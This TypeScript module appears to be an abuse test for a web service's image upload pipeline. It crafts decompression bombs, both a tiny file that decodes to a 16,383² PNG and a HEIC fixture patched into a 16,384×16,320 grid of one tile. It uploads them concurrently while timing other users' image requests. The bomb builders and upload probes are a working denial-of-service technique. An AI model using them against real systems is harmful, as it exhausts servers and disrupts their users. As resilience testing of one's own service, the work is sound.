// Decompression bombs: pictures of 16,383² pixels that are small as files,
// uploaded at once, while another user's pictures are scaled; and HEIC
// grids of 16,384 × 16,320 pixels made of one small tile.
import fs from 'node:fs';
import path from 'node:path';
import { fileURLToPath } from 'node:url';

import sharp from 'sharp';

import { type AbuseContext, ms, percentile, send } from './context';

const BOMBS = Number(process.env.ABUSE_BOMBS || 8);
const SIDE = 16_383;
const HEIC_BOMBS = Number(process.env.ABUSE_HEIC_BOMBS || 4);
const HEIC_FIXTURE = path.resolve(path.dirname(fileURLToPath(import.meta.url)), '../../test/fixtures/picture.heic');

/**
 * The small real HEIC picture of the tests (a grid of one 64² tile, with an
 * alpha grid) made a bomb: both grids 16,384 × 16,320 pixels of 65,280 tiles,
 * each tile the same small one.
 */
export function heicGridBomb(): Buffer {
  const data = fs.readFileSync(HEIC_FIXTURE);
  const [width, height, tiles] = [16_384, 16_320, 65_280];
  for (let at = data.indexOf('ispe'); at !== -1; at = data.indexOf('ispe', at + 4)) {
    if (data.readUInt32BE(at + 8) !== 64 || data.readUInt32BE(at + 12) !== 48) continue;
    data.writeUInt32BE(width, at + 8);
    data.writeUInt32BE(height, at + 12);
  }
  // The two grid descriptions in `idat`: rows and columns less one, then the size.
  const idat = data.indexOf('idat') + 4;
  for (const at of [idat, idat + 8]) {
    data[at + 2] = 254;
    data[at + 3] = 255;
    data.writeUInt16BE(width, at + 4);
    data.writeUInt16BE(height, at + 6);
  }
  const u16 = (n: number) => Buffer.from([n >> 8, n & 0xff]);
  const box = (type: string, body: Buffer) => {
    const head = Buffer.alloc(8);
    head.writeUInt32BE(8 + body.length);
    head.write(type, 4, 'latin1');
    return Buffer.concat([head, body]);
  };
  const reference = (type: string, from: number, to: number, count: number) =>
    box(type, Buffer.concat([u16(from), u16(count), ...Array.from({ length: count }, () => u16(to))]));
  const irefAt = data.indexOf('iref') - 4;
  const irefSize = data.readUInt32BE(irefAt);
  const iref = box(
    'iref',
    Buffer.concat([
      Buffer.alloc(4),
      reference('dimg', 2, 1, tiles),
      reference('dimg', 4, 3, tiles),
      reference('auxl', 4, 2, 1),
    ]),
  );
  const delta = iref.length - irefSize;
  // `iloc` (version 1, offsets of 4 bytes): the items stored in `mdat` move by what `iref` grew.
  let at = data.indexOf('iloc') + 4 + 4 + 2;
  const items = data.readUInt16BE(at);
  at += 2;
  for (let i = 0; i < items; i++) {
    const method = data.readUInt16BE(at + 2) & 0xf;
    if (method === 0) data.writeUInt32BE(data.readUInt32BE(at + 6) + delta, at + 6);
    const extents = data.readUInt16BE(at + 10);
    at += 12 + extents * 8;
  }
  const metaAt = data.indexOf('meta') - 4;
  data.writeUInt32BE(data.readUInt32BE(metaAt) + delta, metaAt);
  return Buffer.concat([data.subarray(0, irefAt), iref, data.subarray(irefAt + irefSize)]);
}

function multipart(data: Buffer, name = 'gross.png', mime = 'image/png'): { body: Buffer; type: string } {
  const boundary = `----lumo${Date.now()}`;
  const head = Buffer.from(
    `--${boundary}\r\nContent-Disposition: form-data; name="file"; filename="${name}"\r\nContent-Type: ${mime}\r\n\r\n`,
  );
  const tail = Buffer.from(`\r\n--${boundary}--\r\n`);
  return { body: Buffer.concat([head, data, tail]), type: `multipart/form-data; boundary=${boundary}` };
}

export async function pictureProbes({ url, pid, probe, password, account }: AbuseContext) {
  await probe(`${BOMBS} uploads of ${SIDE}² PNGs`, pid, async () => {
    const login = await send(url, {
      body: JSON.stringify({
        query: 'mutation($e: String!, $p: String!) { login(email: $e, password: $p) { token } }',
        variables: { e: account, p: password },
      }),
      from: '127.0.9.100',
    });
    const token = /"token":"([^"]+)"/.exec(login.text)?.[1];
    if (!token) return { bytes: 0, note: 'no sign-in' };
    const bomb = await sharp({ create: { width: SIDE, height: SIDE, channels: 3, background: '#ffffff' } })
      .png({ compressionLevel: 9 })
      .toBuffer();
    const { body, type } = multipart(bomb);
    const news = await send(url, { body: JSON.stringify({ query: '{ allNews { images { url } } }' }) });
    const ids = [...new Set([...news.text.matchAll(/\/media\/([0-9a-f]{32})/g)].map((m) => m[1]))];
    const sizes = [200, 400, 600, 800].flatMap((w) => [`w=${w}`, `h=${w}`, `w=${w}&h=${w}`]);
    const pictures = ids.flatMap((id) => sizes.map((size) => `/media/${id}?${size}`)).slice(-40);
    let uploading = true;
    const statuses = new Map<string, number>();
    const uploads = Promise.all(
      Array.from({ length: BOMBS }, async (_, n) => {
        const answer = await send(url, {
          path: '/upload',
          body,
          headers: { 'content-type': type, authorization: `Bearer ${token}` },
          from: `127.0.9.${n + 1}`,
          timeoutMs: 120_000,
        });
        // An accepted bomb is then asked for in eight sizes at once.
        const id = /"_id":"([0-9a-f]{32})"/.exec(answer.text)?.[1];
        if (id) {
          await Promise.all(
            sizes.slice(0, 8).map((size) =>
              send(url, {
                method: 'GET',
                path: `/media/${id}?${size}`,
                from: `127.0.9.${n + 1}`,
                timeoutMs: 120_000,
              }),
            ),
          );
        }
        const key = `HTTP ${answer.status}${answer.status === 200 ? '' : ` ${/"error":"([^"]{0,60})/.exec(answer.text)?.[1] ?? ''}`}`;
        statuses.set(key, (statuses.get(key) ?? 0) + 1);
      }),
    ).finally(() => (uploading = false));
    const times: number[] = [];
    for (const picture of pictures) {
      if (!uploading && times.length >= 5) break;
      const answer = await send(url, { method: 'GET', path: picture, from: '127.0.200.3' });
      if (answer.status === 200) times.push(answer.ms);
    }
    await uploads;
    return {
      bytes: bomb.length * BOMBS,
      note: `file ${(bomb.length / 1024).toFixed(0)} KiB; ${[...statuses].map(([s, n]) => `${n}× ${s}`).join(', ')}; other pictures median ${ms(percentile(times, 50))}, slowest ${ms(Math.max(...times))} (${times.length})`,
    };
  });
}

export async function heicProbes({ url, pid, probe, password, account }: AbuseContext) {
  await probe(`${HEIC_BOMBS} uploads of 16,384 × 16,320 HEIC grids`, pid, async () => {
    const login = await send(url, {
      body: JSON.stringify({
        query: 'mutation($e: String!, $p: String!) { login(email: $e, password: $p) { token } }',
        variables: { e: account, p: password },
      }),
      from: '127.0.9.101',
    });
    const token = /"token":"([^"]+)"/.exec(login.text)?.[1];
    if (!token) return { bytes: 0, note: 'no sign-in' };
    const bomb = heicGridBomb();
    const { body, type } = multipart(bomb, 'IMG_0001.HEIC', 'image/heic');
    const statuses = new Map<string, number>();
    const times: number[] = [];
    await Promise.all(
      Array.from({ length: HEIC_BOMBS }, async (_, n) => {
        const answer = await send(url, {
          path: '/upload',
          body,
          headers: { 'content-type': type, authorization: `Bearer ${token}` },
          from: `127.0.9.${n + 120}`,
          timeoutMs: 120_000,
        });
        times.push(answer.ms);
        const key = `HTTP ${answer.status}${answer.status === 200 ? '' : ` ${/"error":"([^"]{0,60})/.exec(answer.text)?.[1] ?? answer.text.slice(0, 60)}`}`;
        statuses.set(key, (statuses.get(key) ?? 0) + 1);
      }),
    );
    return {
      bytes: bomb.length * HEIC_BOMBS,
      note: `file ${bomb.length} B; ${[...statuses].map(([s, n]) => `${n}× ${s}`).join(', ')}; answer median ${ms(percentile(times, 50))}, slowest ${ms(Math.max(...times))}`,
    };
  });
}
